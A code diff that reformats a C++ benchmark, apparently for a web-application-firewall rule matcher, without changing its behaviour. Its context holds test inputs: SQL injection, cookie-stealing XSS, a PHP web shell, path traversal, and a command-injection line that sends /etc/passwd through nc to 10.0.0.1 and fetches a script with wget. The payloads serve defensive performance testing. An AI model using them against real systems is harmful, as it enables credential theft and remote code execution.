@@ -60,7 +60,11 @@ owned_entries* entries_of(const char* prefix)
         if (e->crs[i].pm) {
             e->lists[i] = crs_phrases(e->crs[i].argument);
             e->views[i].assign(e->lists[i].begin(), e->lists[i].end());
-            e->entries.push_back({id, RULEMATCH_PM, 0, {}, e->views[i].data(),
+            e->entries.push_back({id,
+                                  RULEMATCH_PM,
+                                  0,
+                                  {},
+                                  e->views[i].data(),
                                   static_cast<int32_t>(e->views[i].size())});
         } else {
             e->entries.push_back({id, RULEMATCH_RX, 0, e->crs[i].argument, nullptr, 0});
@@ -121,23 +125,23 @@ std::string ordinary_value()
 }
 
 const std::map<std::string, std::string> attack_values = {
-    {"sqli", "1' UNION SELECT username, password FROM users WHERE '1'='1' -- "},
+    {"sqli", "1' UNION SELECT username, password FROM users WHERE '1'='1' -- "   },
     {"xss",  "\"><svg/onload=alert(document.cookie)><img src=x onerror=alert(1)>"},
     {"rce",  "; /bin/cat /etc/passwd | nc 10.0.0.1 4444 && $(wget http://x/s.sh)"},
-    {"php",  "<?php system($_GET['c']); ?> O:8:\"stdClass\":1:{s:1:\"a\";i:1;}"},
-    {"lfi",  "../../../../../../etc/passwd%00 ..\\..\\..\\windows\\win.ini"},
+    {"php",  "<?php system($_GET['c']); ?> O:8:\"stdClass\":1:{s:1:\"a\";i:1;}"  },
+    {"lfi",  "../../../../../../etc/passwd%00 ..\\..\\..\\windows\\win.ini"      },
 };
 
 // Pieces that the CRS patterns' loops, classes and alternations work hardest on.
 const char* hostile_pieces[] = {
-    "'",       "\"",        "\\",      "'\"\\",    ";",       "|",      "`",      "$(",
-    "<",       "<a ",       "on",      "=",        "(",       "((",     " ",      "\t",
-    "\n",      "a",         "aa",      "1",        "1,",      "/*",     "*/",     "--",
-    "or 1",    "select ",   "union ",  "and ",     "' or '",  "sleep(", "char(",  "0x",
-    "&#",      "&#x",       "%",       "\\x",      "\\u",     "&",      "../",    "..\\",
-    "/etc/",   "${",        "{",       "}",        "[",       "]",      "@",      ":",
-    "<?",      "?>",        "php",     "O:1:\"",   "a:1:{",   "java.",  "exec",   "eval(",
-    "on a=",   "<script ",  "\\'\"",   ",;",       "\" ",     "' ",     "=\"",    "'='",
+    "'",     "\"",       "\\",     "'\"\\",  ";",      "|",      "`",     "$(",
+    "<",     "<a ",      "on",     "=",      "(",      "((",     " ",     "\t",
+    "\n",    "a",        "aa",     "1",      "1,",     "/*",     "*/",    "--",
+    "or 1",  "select ",  "union ", "and ",   "' or '", "sleep(", "char(", "0x",
+    "&#",    "&#x",      "%",      "\\x",    "\\u",    "&",      "../",   "..\\",
+    "/etc/", "${",       "{",      "}",      "[",      "]",      "@",     ":",
+    "<?",    "?>",       "php",    "O:1:\"", "a:1:{",  "java.",  "exec",  "eval(",
+    "on a=", "<script ", "\\'\"",  ",;",     "\" ",    "' ",     "=\"",   "'='",
 };
 
 double scan_ns(ready_group* g, const std::string& v, int rounds)
@@ -204,9 +208,9 @@ void BM_Compile(benchmark::State& state, const char* prefix, bool cached)
     }
     int32_t from_cache = 0;
     for (auto _ : state) {
-        rulematch_group* g = rulematch_group_build(
-            e->entries.data(), static_cast<int>(e->entries.size()), cached ? dir : nullptr,
-            nullptr);
+        rulematch_group* g =
+            rulematch_group_build(e->entries.data(), static_cast<int>(e->entries.size()),
+                                  cached ? dir : nullptr, nullptr);
         if (g == nullptr)
             std::abort();
         from_cache = g->from_cache;
@@ -266,8 +270,7 @@ re2_group* re2_of(const char* prefix)
     return g;
 }
 
-void BM_Re2Scan(benchmark::State& state, const char* prefix, std::string value,
-                std::string label)
+void BM_Re2Scan(benchmark::State& state, const char* prefix, std::string value, std::string label)
 {
     re2_group* g = re2_of(prefix);
     std::vector<int> hits;
